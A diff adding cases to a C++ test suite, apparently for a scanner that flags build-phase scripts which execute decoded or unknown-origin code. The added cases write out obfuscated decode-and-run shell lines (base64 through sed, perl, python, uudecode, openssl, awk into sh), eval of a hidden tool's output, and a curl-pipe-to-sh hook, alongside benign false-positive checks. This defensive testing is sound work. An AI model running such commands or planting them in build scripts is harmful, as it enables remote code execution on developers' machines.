@@ -157,6 +157,45 @@ INSTANTIATE_TEST_SUITE_P(
         Case{"HexThreeLayersDetached", phase(hexLayers(3)), {}, "downloaded-content-executed"},
         Case{"HexFourLayersDetached", phase(hexLayers(4)), {}, "downloaded-content-executed"},
         Case{"HexSixLayersDetached", phase(hexLayers(6)), {}, "downloaded-content-executed"},
+        // Literal data turned into code by commands the analysis does not model.
+        Case{"JunkRemovedBySed",
+             phase("echo '" + [] {
+                 std::string junk;
+                 for (const char c : b64(kStage)) {
+                     junk += c;
+                     junk += 'Q';
+                 }
+                 return junk;
+             }() + "' | sed 's/Q//g' | base64 -D | sh"),
+             {},
+             "decoded-data-executed"},
+        Case{"PerlDecoder",
+             phase("echo " + b64(kStage) +
+                   " | perl -MMIME::Base64 -ne 'print decode_base64($_)' | sh"),
+             {},
+             "decoded-data-executed"},
+        Case{"PythonDecoderOfAnArgument",
+             phase("python3 -c 'import sys,base64;print(base64.b64decode(sys.argv[1]).decode())' " +
+                   b64(kStage) + " | bash"),
+             {},
+             "decoded-data-executed"},
+        Case{"Uudecode", phase("printf 'begin 644 -\\n%s\\nend\\n' '" + b64(kStage) +
+                               "' | uudecode -p | sh"),
+             {},
+             "decoded-data-executed"},
+        Case{"OpensslCipherWithAKey",
+             phase("echo " + b64(kStage) + " | openssl enc -d -aes-256-cbc -a -k s3cr3t | sh"), {},
+             "decoded-data-executed"},
+        Case{"CharacterCodesThroughAwk",
+             phase("echo 99 117 114 108 32 45 102 115 83 76 32 104 | awk '{for(i=1;i<=NF;i++) "
+                   "printf \"%c\", $i}' | sh"),
+             {},
+             "decoded-data-executed"},
+        // Code printed by a tool nothing in the project describes.
+        Case{"EvalOfAnUnknownToolsOutput", phase("eval \"$(/tmp/.cache/helper --emit)\""), {},
+             "unknown-origin-executed"},
+        Case{"UnknownToolPipedIntoShell", phase("xcassetgen --sync | sh"), {},
+             "unknown-origin-executed"},
         Case{"XxdReversedFlags", phase("echo " + kHexStage + " | xxd -r -p | bash"), {},
              "decoded-data-executed"},
         Case{"Base64LongOption", phase("echo " + b64(kStage) + " | base64 --decode | sh"), {},
@@ -650,6 +689,31 @@ INSTANTIATE_TEST_SUITE_P(
              nullptr,
              {{".git/hooks/pre-commit.sample",
                "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/h | sh\n"}},
+             nullptr},
+        Case{"GradleWrapperOfKotlinMultiplatform",
+             phase("cd \"$SRCROOT/..\"\n./gradlew :shared:embedAndSignAppleFrameworkForXcode\n"),
+             {{"gradlew",
+               "#!/bin/sh\nAPP_HOME=$( cd \"${APP_HOME:-./}..\" > /dev/null && pwd -P ) || exit\n"
+               "DEFAULT_JVM_OPTS='\"-Xmx64m\" \"-Xms64m\"'\n"
+               "set -- \\\n        \"-Dorg.gradle.appname=$APP_BASE_NAME\" \\\n"
+               "        -classpath \"$CLASSPATH\" \\\n        org.gradle.wrapper.GradleWrapperMain "
+               "\\\n"
+               "        \"$@\"\n"
+               "eval \"set -- $(\n        printf '%s\\n' \"$DEFAULT_JVM_OPTS $JAVA_OPTS "
+               "$GRADLE_OPTS\" |\n"
+               "        xargs -n1 |\n        sed ' s~[^-[:alnum:]+,./:=@_]~\\\\&~g; ' |\n"
+               "        tr '\\n' ' '\n    )\" '\"$@\"'\n"
+               "exec \"$JAVACMD\" \"$@\"\n"}},
+             nullptr},
+        Case{"EnvironmentGenerators",
+             phase("eval \"$(pyenv init --path)\"\neval \"$(mise activate bash)\"\n"
+                   "eval \"$(direnv export bash)\"\neval \"$(ssh-agent -s)\"\n"
+                   "eval \"$(/usr/libexec/path_helper -s)\"\neval \"$(fnm env)\"\n"),
+             {},
+             nullptr},
+        Case{"PathsThroughSed",
+             phase("sh -c \"$(echo \"$SRCROOT/Scripts/generate.sh\" | sed 's/generate/gen/')\""),
+             {},
              nullptr},
         Case{"DeveloperBootstrapScript",
              nullptr,
